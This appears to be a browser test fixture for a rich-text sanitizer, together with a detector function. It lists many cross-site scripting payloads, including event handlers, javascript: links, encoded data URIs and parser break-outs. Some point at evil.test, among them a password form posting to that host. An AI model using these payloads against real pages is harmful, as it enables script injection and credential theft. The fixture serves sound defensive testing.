// Hostile server HTML, for the rich-text view's tests in the browser. Every payload that manages
// to run calls `__xss()`, so a test can also tell whether anything ran once it was drawn.

export const HOSTILE: [what: string, html: string][] = [
  ['a script element', '<p>题干</p><script>__xss()</script>'],
  ['a script split by a comment', '<scr<!-- -->ipt>__xss()</script>'],
  ['an event on a picture', '<img src="x" onerror="__xss()">'],
  ['an event without quotes', '<img src=x onerror=__xss()//>'],
  ['an event on a paragraph', '<p onclick="__xss()" onmouseover="__xss()">点击</p>'],
  ['a body onload', '<body onload="__xss()">正文</body>'],
  ['an svg onload', '<svg onload="__xss()"><circle r="5"/></svg>'],
  ['a script inside svg', '<svg><script>__xss()</script></svg>'],
  ['a javascript link', '<a href="javascript:__xss()">看答案</a>'],
  ['a javascript link with a tab in it', '<a href="jav&#x09;ascript:__xss()">x</a>'],
  ['a javascript link in capitals', '<a href="JaVaScRiPt:__xss()">x</a>'],
  ['a javascript picture', '<img src="javascript:__xss()">'],
  ['a vbscript picture', '<img src="vbscript:msgbox(1)">'],
  ['an svg data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9X194c3MoKT4=">'],
  ['an html data picture', '<img src="data:text/html;base64,PHNjcmlwdD5fX3hzcygpPC9zY3JpcHQ+">'],
  ['a srcset', '<img src="/a.png" srcset="javascript:__xss() 2x">'],
  ['an iframe', '<iframe src="https://evil.test"></iframe>'],
  ['an iframe srcdoc', '<iframe srcdoc="<script>parent.__xss()</script>"></iframe>'],
  ['an object and an embed', '<object data="javascript:__xss()"></object><embed src="x.swf">'],
  [
    'a form',
    '<form action="https://evil.test"><input name="pwd"><button formaction="https://evil.test">提交</button></form>',
  ],
  ['a select and a text area', '<select><option>A</option></select><textarea>x</textarea>'],
  ['a style element', '<style>body{display:none}</style><p>文字</p>'],
  [
    'a style that covers the page',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%">遮罩</div>',
  ],
  ['a style that loads an address', '<p style="background:url(https://evil.test/track.png)">x</p>'],
  ['a style with an old expression', '<p style="width:expression(__xss())">x</p>'],
  ['a style with escapes', '<p style="background:u\\72l(https://evil.test/x.png)">x</p>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">'],
  ['a base address', '<base href="https://evil.test/"><img src="a.png">'],
  ['a link element', '<link rel="stylesheet" href="https://evil.test/x.css">'],
  ['a noscript break-out', '<noscript><p title="</noscript><img src=x onerror=__xss()>">'],
  ['a math break-out', '<math><mtext><table><mglyph><style><img src=x onerror=__xss()>'],
  ['an svg style break-out', '<svg></p><style><a id="</style><img src=1 onerror=__xss()>">'],
  ['a template', '<template><img src=x onerror=__xss()></template>'],
  ['a textarea break-out', '<textarea></textarea><img src=x onerror=__xss()>'],
  ['a video with an event', '<video src="/v.mp4" onloadstart="__xss()"></video>'],
  ['a details toggle', '<details open ontoggle="__xss()">x</details>'],
  ['an id and a name that clobber', '<img name="getElementById" id="cookie" src="/a.png">'],
];

const DROPPED_TAGS =
  /^(script|iframe|frame|object|embed|form|input|button|select|textarea|style|link|meta|base|svg|math|video|audio|template|details)$/;
const ADDRESS_ATTRS = /^(href|action|formaction|xlink:href|srcdoc|srcset|background|poster|data)$/;
// links keep an anchor in the text or an http(s) address
const SAFE_HREF = /^(#|https?:\/\/)/;
const LOADABLE_SRC = /^(https?:\/\/|data:image\/(png|jpe?g|gif|webp|bmp);base64,)/;

/** What is left in drawn HTML that could run, navigate, submit or load from elsewhere. */
export function dangers(html: string): string[] {
  const doc = new DOMParser().parseFromString(`<body>${html}</body>`, 'text/html');
  const found: string[] = [];
  for (const el of Array.from(doc.body.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase();
    if (DROPPED_TAGS.test(tag)) found.push(`<${tag}>`);
    const href = tag === 'a' ? (el.getAttribute('href') ?? '') : '';
    if (href && !href.startsWith('#') && el.getAttribute('target') !== '_blank')
      found.push('a link in place');
    for (const a of Array.from(el.attributes)) {
      const name = a.name.toLowerCase();
      // browsers skip blanks and control characters inside a scheme
      const value = [...a.value]
        .filter((c) => c.charCodeAt(0) > 0x20)
        .join('')
        .toLowerCase();
      if (name.startsWith('on')) found.push(`${name}=`);
      // ids stay for anchors, unless they name something of the document's own
      if (name === 'name' || (name === 'id' && a.value in document)) found.push(`${name}=`);
      if (ADDRESS_ATTRS.test(name) && !(tag === 'a' && name === 'href' && SAFE_HREF.test(value)))
        found.push(`${name}=`);
      if (/(java|vb)script:/.test(value)) found.push(`${name}=script`);
      if (name === 'src' && !LOADABLE_SRC.test(value)) found.push(`src=${value}`);
      if (name === 'style' && /url\(|expression\(|position|\\/.test(value)) found.push(`style=${value}`);
    }
  }
  if (/<script|javascript:/i.test(html)) found.push('script in the text');
  return found;
}
